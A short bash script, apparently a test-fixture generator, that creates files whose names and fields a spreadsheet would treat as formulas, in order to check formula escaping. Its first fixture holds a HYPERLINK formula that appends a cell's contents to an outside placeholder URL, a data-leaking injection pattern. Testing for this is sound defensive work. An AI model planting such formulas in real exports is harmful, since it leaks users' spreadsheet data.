#!/usr/bin/env bash
# Shots whose file and spell names a spreadsheet would take as formulas, and
# a negative rate, which is a number, made by our generator.
#   make_formula_names.sh MAKE_BEST_SHOT FOLDER
set -euo pipefail
make_shot=$1
folder=$2
rm -rf "$folder"
mkdir -p "$folder"
shot() { "$make_shot" "$folder/$1" --kind 2 --width 2 --height 2 "${@:2}" >/dev/null; }
shot '=1+2.dat' --spell '=HYPERLINK("http://example.invalid/"&A1,"click")'
shot '+sum.dat' --slow -1 --spell '+1'
shot '-minus.dat' --spell '-2'
shot '@at.dat' --spell '@SUM(A1)'
shot $'\ttab.dat' --spell 'a=b'
shot $'\rreturn.dat' --kind 1
